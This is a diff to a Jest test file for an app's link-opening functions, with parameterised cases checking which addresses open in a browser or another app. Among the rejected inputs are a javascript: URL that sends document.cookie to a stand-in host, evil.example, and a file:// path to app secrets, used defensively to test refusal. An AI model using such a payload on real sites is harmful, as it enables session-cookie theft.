@@ -81,15 +81,42 @@ describe('open', () => {
     expect(hasUriScheme(address)).toBe(ok);
   });
 
-  it('does not call the opener for an address without a scheme', async () => {
-    await expect(share.open('example')).resolves.toBe(false);
-    expect(opener).not.toHaveBeenCalled();
+  it.each<[string, boolean]>([
+    ['https://tamblo.app/p/ana', true],
+    ['HTTP://example.com/x', true],
+    ['javascript:fetch("https://evil.example/?c="+document.cookie)', false],
+    ['mailto:hi@tamblo.app', false],
+    ['tamblo://claim/money-seed-vip-claim-0001', false],
+    ['intent://scan#Intent;scheme=zxing;end', false],
+    ['data:text/html,<b>x</b>', false],
+    ['https://', false],
+    ['example', false],
+  ])('opens %p as a web page: %p', async (address, opens) => {
+    await expect(share.open(address)).resolves.toBe(opens);
+    expect(opener.mock.calls).toEqual(opens ? [[address]] : []);
+  });
+
+  it.each<[string, boolean]>([
+    ['tel:+229970000000', true],
+    ['upi://pay?pa=shop@bank', true],
+    ['intent://pay#Intent;scheme=wallet;end', true],
+    ['tamblo://claim/money-seed-vip-claim-0001', false],
+    ['TAMBLO://live/7', false],
+    ['javascript:alert(1)', false],
+    ['file:///data/data/app/secrets', false],
+    ['content://media/external/1', false],
+    ['blob:https://tamblo.app/1', false],
+    ['about:blank', false],
+    ['not an address', false],
+  ])('hands %p to another app: %p', async (address, opens) => {
+    await expect(share.openOutside(address)).resolves.toBe(opens);
+    expect(opener.mock.calls).toEqual(opens ? [[address]] : []);
   });
 
   it('answers the opener’s outcome and never throws', async () => {
-    await expect(share.open('https://tamblo.app')).resolves.toBe(true);
-    expect(opener).toHaveBeenCalledWith('https://tamblo.app');
     opener.mockRejectedValueOnce(new Error('No app to open it'));
-    await expect(share.open('spotify:track:1')).resolves.toBe(false);
+    await expect(share.openOutside('spotify:track:1')).resolves.toBe(false);
+    opener.mockRejectedValueOnce(new Error('No browser'));
+    await expect(share.open('https://tamblo.app')).resolves.toBe(false);
   });
 });
